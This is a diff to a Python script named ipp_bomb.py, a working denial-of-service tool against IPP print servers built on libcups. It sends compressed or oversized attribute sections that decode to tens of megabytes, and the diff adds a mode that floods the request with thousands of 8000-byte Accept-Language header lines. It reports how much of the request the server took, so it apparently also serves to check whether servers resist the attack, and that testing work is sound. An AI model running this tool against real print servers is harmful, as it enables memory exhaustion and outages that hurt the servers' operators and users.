@@ -3,18 +3,20 @@
 credentials, whose attribute section decodes to far more than any real
 request has, sent whole as long as the server takes it.
 
-ipp_bomb.py URL --kind values|bytes [--encoding identity|gzip|deflate] [--megabytes N]
+ipp_bomb.py URL --kind values|bytes|headers [--encoding identity|gzip|deflate] [--megabytes N]
 
 values: requested-attributes with millions of one-byte values (6 bytes
 each on the wire), the shape that costs the server most per byte.
 bytes: a few thousand different text values of 30000 bytes each.
+headers: an ordinary request after thousands of Accept-Language header
+lines of 8000 bytes, which libcups joins into one value.
 The section is about N MB decoded (40 by default); gzip and deflate (raw,
 as HTTP's deflate coding is in libcups) shrink it to some tens of KB.
 
 Prints one line:
   sent=BYTES body=BYTES http=CODE closed=yes|no reason=TEXT
-sent is how much of the body the server took before it answered (the
-whole body when it read it all); http is 0 when no answer came; closed
+sent is how much of the request (header and body, body the whole of it)
+the server took before it answered (all of it when it read it all); http is 0 when no answer came; closed
 tells whether the server closed the connection within 10 s of answering.
 """
 import argparse
@@ -87,43 +89,45 @@ def status_of(data):
 def main():
     parser = argparse.ArgumentParser()
     parser.add_argument("url")
-    parser.add_argument("--kind", choices=("values", "bytes"), required=True)
+    parser.add_argument("--kind", choices=("values", "bytes", "headers"), required=True)
     parser.add_argument("--encoding", choices=("identity", "gzip", "deflate"), default="identity")
     parser.add_argument("--megabytes", type=int, default=40)
     args = parser.parse_args()
 
     url = urllib.parse.urlsplit(args.url)
-    body = encode(section(args.url, args.kind, args.megabytes), args.encoding)
+    bomb_in_body = args.kind != "headers"
+    body = encode(section(args.url, args.kind, args.megabytes if bomb_in_body else 0), args.encoding)
     header = (f"POST {url.path} HTTP/1.1\r\nHost: {url.hostname}:{url.port}\r\n"
               f"Content-Type: application/ipp\r\nContent-Length: {len(body)}\r\n")
     if args.encoding != "identity":
         header += f"Content-Encoding: {args.encoding}\r\n"
-    header += "\r\n"
+    if not bomb_in_body:
+        header += ("Accept-Language: " + "x" * 8000 + "\r\n") * (args.megabytes * 1000 * 1000 // 8019)
+    request = header.encode() + b"\r\n" + body
 
     sock = socket.create_connection((url.hostname, url.port), timeout=30)
-    sock.sendall(header.encode())
     sock.setblocking(False)
-    sent, code, closed, reason = 0, 0, False, "whole body sent"
-    # Sending stops when the server answers or stops taking the body.
+    sent, code, closed, reason = 0, 0, False, "whole request sent"
+    # Sending stops when the server answers or stops taking the request.
     deadline = time.monotonic() + 300
-    while sent < len(body) and time.monotonic() < deadline:
+    while sent < len(request) and time.monotonic() < deadline:
         readable, writable, _ = select.select([sock], [sock], [], 30)
         if readable:
-            reason = "answered before the end of the body"
+            reason = "answered before the end of the request"
             break
         if not writable:
-            reason = "the server took no more of the body for 30 s"
+            reason = "the server took no more of the request for 30 s"
             break
         try:
-            sent += sock.send(body[sent:sent + 262144])
+            sent += sock.send(request[sent:sent + 262144])
         except (BrokenPipeError, ConnectionResetError):
-            reason = "the server closed the connection during the body"
+            reason = "the server closed the connection during the request"
             break
     sock.setblocking(True)
     # The old server answers only after it has read (and held) it all.
-    code, closed = read_answer(sock, 120 if sent == len(body) else 10)
+    code, closed = read_answer(sock, 120 if sent == len(request) else 10)
     sock.close()
-    print(f"sent={sent} body={len(body)} http={code} closed={'yes' if closed else 'no'} reason={reason}")
+    print(f"sent={sent} body={len(request)} http={code} closed={'yes' if closed else 'no'} reason={reason}")
 
 
 if __name__ == "__main__":
